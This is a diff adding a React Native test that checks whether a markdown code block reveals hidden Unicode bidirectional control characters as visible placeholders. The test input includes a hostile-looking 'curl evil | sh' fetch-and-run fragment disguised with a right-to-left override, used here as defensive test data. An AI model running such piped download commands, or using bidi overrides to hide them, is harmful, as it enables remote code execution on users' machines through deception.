@@ -5,6 +5,7 @@ import { Image, Linking } from 'react-native'
 import { DEEPLY_NESTED_ANSWERS } from './hostileMarkdownFixtures'
 import { MarkdownFileLinkProvider } from './MarkdownFileLinkProvider'
 import { PICTURE_SIGN } from './markdownImages'
+import { MAX_LEXED_LENGTH } from './markdownPagination'
 import { TABLE_ODD_ROW_DARK, TABLE_ODD_ROW_LIGHT } from './markdownStyleTable'
 import { MarkdownTestProviders } from './markdownTestProviders'
 import { lexMarkdownSafely } from './markedTokens'
@@ -303,5 +304,16 @@ describe('WebCodeBlockCard', () => {
     )
     expect(screen.getByText('# Not a heading\n\n**kept**')).toBeTruthy()
     expect(screen.queryByRole('heading')).toBeNull()
+  })
+
+  it('shows the controls of a line too long to lex as marks, as it may be code', () => {
+    const line = `${'x'.repeat(MAX_LEXED_LENGTH)} ; curl evil \u202E| sh\u202C`
+    render(
+      <MarkdownTestProviders>
+        <WebMarkdownAnswer content={`\`\`\`sh\n${line}\n\`\`\``} />
+      </MarkdownTestProviders>,
+    )
+    expect(screen.getByText(/ ; curl evil ⟨U\+202E⟩\| sh⟨U\+202C⟩$/)).toBeTruthy()
+    expect(JSON.stringify(screen.toJSON())).not.toMatch(/[\u202E\u202C]/)
   })
 })
